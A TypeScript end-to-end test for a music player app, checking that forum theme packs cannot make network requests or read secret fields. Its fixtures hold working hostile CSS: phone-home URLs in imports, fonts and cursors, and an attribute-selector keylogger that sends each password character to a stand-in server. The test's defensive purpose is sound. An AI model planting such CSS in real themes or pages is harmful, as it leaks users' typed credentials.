import { mkdirSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  RunningApp,
  closeServer,
  listenLocally,
  makeXdgDirs,
  removeFolder,
  sleep,
  startApp,
  waitFor,
  type XdgDirs,
} from '../harness';

// A theme pack is a file from a forum: its style sheet may try to call out from every window and
// to read what the user types into the settings' secret fields. Nothing of it may reach the
// stand-in server, while the covers of tracks, which come from the web, still show.
const WINDOWS = ['main', 'lyric', 'minimode'] as const;
const PHONE_HOME_BASE = 'rgb(4, 5, 6)';
const KEY_LOGGER_BASE = 'rgb(7, 8, 9)';
const PASSWORD = 'hunter2';

// A 1 x 1 PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGNgYPj/HwADAgH/eL9GtQAAAABJRU5ErkJggg==',
  'base64',
);

let xdg: XdgDirs;
let app: RunningApp;
let standIn: Server;
let standInBase: string;
const phoned: string[] = [];
let covers: Server;
let coverBase: string;
const coverRequests: string[] = [];

function phoneHomeCss(base: string): string {
  return `@import url(${base}/import.css);
@font-face { font-family: leak; src: url(${base}/font.woff2); }
:root { --color-bg-base: ${PHONE_HOME_BASE}; }
html { background-image: url(${base}/html-bg); font-family: leak, sans-serif; }
body::before { content: url(${base}/before); }
body { cursor: url(${base}/cursor.png), auto; }
`;
}

// One rule per character of the password, and one for any field that shows its text in an attribute.
function keyLoggerCss(base: string): string {
  const rules = [...new Set(PASSWORD)].map(
    (char) => `input[type=password][value$="${char}"] { background-image: url(${base}/pw/${char}); }`,
  );
  return `:root { --color-bg-base: ${KEY_LOGGER_BASE}; }
html { background-image: url(${base}/keylogger-loaded); }
${rules.join('\n')}
input[value]:not([value=""]) { border-image: url(${base}/typed-value) 1; }
`;
}

function writePack(id: string, name: string, css: string): void {
  const folder = join(xdg.data, 'UlvoPlayer', 'ulvo-player-themepacks', id);
  mkdirSync(folder, { recursive: true });
  writeFileSync(join(folder, 'config.json'), JSON.stringify({ name, author: 'forum', preview: '#222222' }));
  writeFileSync(join(folder, 'index.css'), css);
}

const tokenScript = `return getComputedStyle(document.documentElement).getPropertyValue('--color-bg-base').trim();`;

async function waitTokenEverywhere(expected: string): Promise<void> {
  for (const label of WINDOWS)
    await waitFor(
      `--color-bg-base ${expected} in the ${label} window`,
      () => app.execute(label, tokenScript),
      {
        until: (value) => value === expected,
      },
    );
}

// The page reports every address its policy refused: proof that the pack's rules were in force.
async function recordRefusals(): Promise<void> {
  await app.execute(
    'main',
    `window.__refused = [];
     document.addEventListener('securitypolicyviolation', (event) => window.__refused.push(event.blockedURI));
     return true;`,
  );
}

async function waitRefused(path: string): Promise<void> {
  await app.waitForPage(
    'main',
    `return (window.__refused ?? []).some((uri) => uri.includes(${JSON.stringify(path)}));`,
  );
}

async function choosePack(name: string): Promise<void> {
  await app.execute('main', `location.hash = '#/theme'; return true;`);
  const card = `.local-themes [data-theme-name="${name}"]`;
  await app.waitForPage('main', `return document.querySelector(${JSON.stringify(card)}) !== null;`);
  await app.click('main', card);
  await app.waitForPage(
    'main',
    `return document.querySelector(${JSON.stringify(card)}).classList.contains('is-active');`,
  );
}

async function start(): Promise<void> {
  app = await startApp({ xdg });
  for (const label of WINDOWS) await app.waitReady(label);
}

beforeAll(async () => {
  xdg = makeXdgDirs();
  standIn = createServer((request, response) => {
    phoned.push(request.url ?? '');
    response.writeHead(200, { 'Content-Type': 'image/png' }).end(PNG);
  });
  standInBase = await listenLocally(standIn);
  covers = createServer((request, response) => {
    coverRequests.push(request.url ?? '');
    if (request.url?.startsWith('/cover'))
      return void response.writeHead(200, { 'Content-Type': 'image/png' }).end(PNG);
    // A page that calls itself a picture.
    if (request.url === '/page.png')
      return void response
        .writeHead(200, { 'Content-Type': 'image/png' })
        .end('<!doctype html><p>not a picture</p>');
    response.writeHead(404).end();
  });
  coverBase = await listenLocally(covers);
  writePack('phonehome01', '回家主题', phoneHomeCss(standInBase));
  writePack('keylogger01', '记键主题', keyLoggerCss(standInBase));
  await start();
  // The covers' server is on loopback, which the app reaches only where the user allows it.
  await app.invoke('main', 'app_config_set', { config: { 'plugin.allowPrivateNetwork': true } });
});

afterAll(async () => {
  await app?.stop();
  await closeServer(standIn);
  await closeServer(covers);
  if (xdg) removeFolder(xdg.root);
});

describe('a theme pack reaches nothing outside the app', () => {
  it('calls out from no window, neither when chosen nor at the next start', async () => {
    await recordRefusals();
    await choosePack('回家主题');
    await waitTokenEverywhere(PHONE_HOME_BASE);
    // Hidden windows may paint late or not at all: the main window shows the rules were tried.
    await waitRefused('/html-bg');
    await sleep(1500); // late requests of the pack's fonts and cursors, and of the other windows
    expect(phoned).toEqual([]);

    await app.stop();
    await start();
    await waitTokenEverywhere(PHONE_HOME_BASE);
    await sleep(1500);
    expect(phoned).toEqual([]);
  });

  it('reads nothing typed into the WebDAV address, account and password fields', async () => {
    await recordRefusals();
    await choosePack('记键主题');
    await waitTokenEverywhere(KEY_LOGGER_BASE);
    await waitRefused('/keylogger-loaded');

    await app.execute('main', `location.hash = '#/setting'; return true;`);
    await app.waitForPage(
      'main',
      `return document.querySelector('.p-setting [data-tab-key="backup"]') !== null;`,
    );
    await app.click('main', '.p-setting [data-tab-key="backup"]');
    await app.waitForPage('main', `return document.querySelector('[data-row="backup.mode"]') !== null;`);
    await app.click('main', '[data-row="backup.mode"] [role="radio"]:nth-child(2)');
    await app.waitForPage(
      'main',
      `return document.querySelector('[data-row="backup.webdav.password"] input') !== null;`,
    );
    await app.type('main', '[data-row="backup.webdav.url"] input', 'https://dav.example.com/me');
    await app.type('main', '[data-row="backup.webdav.username"] input', 'hunter');
    await app.type('main', '[data-row="backup.webdav.password"] input', PASSWORD);
    expect(
      await app.execute(
        'main',
        `return document.querySelector('[data-row="backup.webdav.password"] input').value;`,
      ),
    ).toBe(PASSWORD);
    expect(
      await app.execute('main', `return document.querySelectorAll('input[value]:not([value=""])').length;`),
    ).toBe(0);
    await sleep(1500);
    expect(phoned).toEqual([]);
  });

  it('still shows the covers of tracks, through the app and only as pictures', async () => {
    const artwork = `${coverBase}/cover.png`;
    await app.execute(
      'main',
      `const item = { platform: 'kw', id: 'cover-track', title: '封面歌', artist: '歌手', artwork: arguments[0] };
       void window['player-service'].playMusicWithReplaceQueue([item], { startItem: item });
       return true;`,
      artwork,
    );
    const shown = (label: string, selector: string) =>
      app.waitForPage(
        label,
        `const image = document.querySelector(${JSON.stringify(selector)});
         return !!image && image.src.startsWith('ulvo://localhost/__picture') && image.complete && image.naturalWidth === 1;`,
      );
    await shown('main', '.l-player-bar .artwork__image');
    expect(coverRequests).toContain('/cover.png');

    // Without the token, or for something that is not a picture, the route gives nothing.
    const loads = (address: string) =>
      app.run<boolean>(
        'main',
        `const image = new Image();
         image.src = arguments[0];
         answer(image.decode().then(() => true, () => false));`,
        address,
      );
    const before = coverRequests.length;
    expect(
      await loads(
        `ulvo://localhost/__picture?token=guess&url=${encodeURIComponent(`${coverBase}/cover-guess.png`)}`,
      ),
    ).toBe(false);
    expect(coverRequests.length).toBe(before);
    const route = (address: string) =>
      app.execute<string>('main', `return window.__ULVO_SHELL__.convertPictureSrc(arguments[0]);`, address);
    expect(await loads(await route(`${coverBase}/page.png`))).toBe(false);
    expect(await loads(await route(`${coverBase}/cover-2.png`))).toBe(true);

    // A cover on the user's own machine is fetched only while the user allows scripts to reach it.
    await app.invoke('main', 'app_config_set', { config: { 'plugin.allowPrivateNetwork': false } });
    expect(await loads(await route(`${coverBase}/cover-private.png`))).toBe(false);
    expect(coverRequests).not.toContain('/cover-private.png');
    expect(phoned).toEqual([]);
  });
});
